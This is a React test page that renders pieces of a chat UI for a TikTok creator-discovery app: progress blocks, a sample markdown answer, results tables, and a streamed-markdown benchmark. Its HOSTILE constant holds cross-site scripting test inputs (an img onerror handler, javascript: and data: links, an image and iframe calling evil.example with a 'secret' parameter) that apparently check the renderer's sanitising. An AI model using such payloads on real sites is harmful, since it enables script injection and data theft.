// The pieces of a chat turn on the chat test page ("?pieces"): a working and an ended run block,
// an answer with every kind of element, a hostile answer, the two accounts tables and the chat
// placeholder, each in a frame the tests look at. "?markdownBench" holds the streamed-markdown
// bench's two targets instead.
import { useEffect, useState } from 'react';
import type { Job } from '../../../../src/shared/jobs';
import { MarkdownNext } from '../../../../src/renderer/chat/answer/MarkdownNext';
import { loadRenderer } from '../../../../src/renderer/chat/answer/rendererLoad';
import { ActivityBlock } from '../../../../src/renderer/chat/progress/ActivityBlock';
import { LiveResults } from '../../../../src/renderer/chat/progress/LiveResults';
import { useRunAccounts } from '../../../../src/renderer/chat/progress/useRunAccounts';
import { WorkingLine } from '../../../../src/renderer/chat/progress/WorkingLine';
import { workingPhrase } from '../../../../src/renderer/chat/progress/workingPhrase';
import { FoundTable } from '../../../../src/renderer/chat/tables/FoundTable';
import { ChatLoadingSkeleton, ResultsTable, type ResultsRow } from '../../../../src/renderer/chat/tables/ResultsTable';

const T0 = Date.now();
const JOB = {
  id: 'job-1',
  tool: 'discover',
  status: 'running',
  runId: 'run-1',
  log: [],
  startedAt: T0,
  discovery: { name: 'Skin Care' },
  steps: [
    { key: 'search-1', label: 'Searching TikTok', state: 'done', meta: '40 accounts', startedAt: T0 },
    { key: 'measure-1', label: 'Measuring posts', state: 'running', meta: '7 of 20', startedAt: T0 },
  ],
} as unknown as Job;

export const ANSWER = [
  '# Skin care accounts',
  '',
  '## What they share',
  '',
  'Most post **carousels** with *before and after* slides. See [the guide](https://guide.example/skin) or [write to us](mailto:team@example.com).',
  '',
  '### Top three',
  '',
  '- @glow.daily: 12K views a post',
  '- @skin.lab: steady, 3 a week',
  '',
  'The slides, in order:',
  '',
  '1. Hook slide',
  '2. Routine steps',
  '',
  '| Account | Views |',
  '|---|---|',
  '| @glow.daily | 12K |',
  '| @skin.lab | 9,500 |',
  '',
  'Use `views_30d` to compare:',
  '',
  '```',
  'sort: views_30d',
  '```',
  '',
  '> Numbers are from the last 30 days.',
  '',
  'Visited before: [the list](https://visited.example/list).',
].join('\n');

export const HOSTILE = [
  'Look <img src=x onerror="window.__pwned=1"> here.',
  '',
  '[a](javascript:window.__pwned=2) and [d](data:text/html,<script>window.__pwned=3</script>)',
  '',
  '![x](https://evil.example/p?c=secret)',
  '',
  '<iframe src="https://evil.example/frame"></iframe>',
].join('\n');

const rows = (n: number): ResultsRow[] =>
  Array.from({ length: n }, (_, i) => ({ handle: `creator.${i + 1}`, followers: `${(2.4 - i / 10).toFixed(1)}M`, views: `${120 - i * 7}.0K`, measure: `${80 - i * 5}%`, saved: i % 2 === 0 }));

const open = (url: string) => {
  document.body.dataset.opened = url;
};

function Working() {
  const found = useRunAccounts(JOB);
  return (
    <ActivityBlock
      steps={[]}
      startedAt={T0}
      line={<WorkingLine tile="discovery" phrase={workingPhrase(JOB, 'Skin Care')} state="working" onPause={() => {}} onResume={() => {}} />}
      below={<LiveResults rows={found} going asked={20} bar={{ views: 50_000, days: 30 }} onOpen={() => {}} />}
    />
  );
}

function Frame({ name, width = 640, children }: { name: string; width?: number; children: React.ReactNode }) {
  return (
    <section data-piece={name} className="bg-surface p-4" style={{ width }}>
      {children}
    </section>
  );
}

export function TurnPieces() {
  return (
    <main className="flex flex-col items-start gap-6 bg-surface p-6 font-sans text-fg">
      <Frame name="working">
        <Working />
      </Frame>
      <Frame name="ended">
        <ActivityBlock
          steps={[
            { id: 'a', label: 'Searched TikTok for skin care', state: 'done', meta: '40 accounts' },
            { id: 'b', label: 'Measured their posts', state: 'done', meta: '20 of 20' },
            { id: 'c', label: 'TikTok asked for a verification', state: 'attention', note: 'Solve it in the browser panel.', action: { label: 'Solve it', onClick: () => {} } },
            { id: 'd', label: 'Filing the best ones', state: 'pending' },
          ]}
          startedAt={T0}
          endedAt={T0 + 65_000}
        >
          <MarkdownNext text="Here are the accounts I found." onOpenLink={open} />
        </ActivityBlock>
      </Frame>
      <Frame name="answer">
        <MarkdownNext text={ANSWER} onOpenLink={open} />
      </Frame>
      <Frame name="hostile">
        <MarkdownNext text={HOSTILE} onOpenLink={open} />
      </Frame>
      <Frame name="results-720" width={720}>
        <ResultsTable title="9 accounts · sorted by typical views" rows={rows(4)} total={9} onExport={() => {}} onOpenLibrary={() => {}} onOpenAccount={() => {}} onToggleSave={() => {}} onToggleAll={() => {}} />
      </Frame>
      <Frame name="results-480" width={480}>
        <ResultsTable title="9 accounts · sorted by typical views" rows={rows(4)} total={9} onExport={() => {}} onOpenLibrary={() => {}} onOpenAccount={() => {}} onToggleSave={() => {}} onToggleAll={() => {}} />
      </Frame>
      <Frame name="found" width={720}>
        <FoundTable handles={['glow.daily', 'skin.lab', 'derm.notes', 'spf.club', 'routine.rx']} of={120} sortedBy="followers" onOpenLibrary={() => {}} onOpenLink={open} />
      </Frame>
      <Frame name="loading">
        <ChatLoadingSkeleton />
      </Frame>
    </main>
  );
}

// One opener for the whole page, as the layout hands the chat one: a new one on each draw would
// make every block of the answer draw again.
const benchOpen = (): void => {};

/** The bench's two targets, fed the same deltas from the page: the renderer streaming, and the plain text it shows before it loads. */
export function MarkdownBench() {
  const [text, setText] = useState('');
  const [target, setTarget] = useState<'markdown' | 'plain'>('plain');
  const [ready, setReady] = useState(false);
  useEffect(() => {
    void loadRenderer().then(() => setReady(true));
    const w = window as unknown as {
      __feed: (to: 'markdown' | 'plain', deltas: string[]) => Promise<void>;
      __stream: (to: 'markdown' | 'plain', deltas: string[]) => Promise<number>;
      __streaming: boolean;
    };
    w.__feed = async (to, deltas) => {
      setTarget(to);
      setText('');
      for (const d of deltas) {
        setText((t) => t + d);
        await new Promise((r) => setTimeout(r, 0));
      }
      await new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)));
    };
    // One delta a frame, as a model's stream arrives; answers the longest the main thread was busy,
    // seen by a probe that asks for the thread again as soon as it answers.
    w.__stream = async (to, deltas) => {
      setTarget(to);
      setText('');
      w.__streaming = true;
      const probe = new MessageChannel();
      let last = performance.now();
      let longest = 0;
      probe.port1.onmessage = () => {
        const now = performance.now();
        longest = Math.max(longest, now - last);
        last = now;
        if (w.__streaming) probe.port2.postMessage(0);
      };
      probe.port2.postMessage(0);
      for (const d of deltas) {
        setText((t) => t + d);
        await new Promise((r) => requestAnimationFrame(r));
      }
      await new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)));
      w.__streaming = false;
      probe.port1.close();
      return longest;
    };
  }, []);
  return (
    <main className="w-[640px] p-4 font-sans">
      <p id="bench-ready">{ready ? 'ready' : 'loading'}</p>
      {target === 'markdown' ? (
        <MarkdownNext text={text} onOpenLink={benchOpen} streaming />
      ) : (
        <div className="text-[13px] leading-relaxed break-words whitespace-pre-wrap">{text}</div>
      )}
    </main>
  );
}
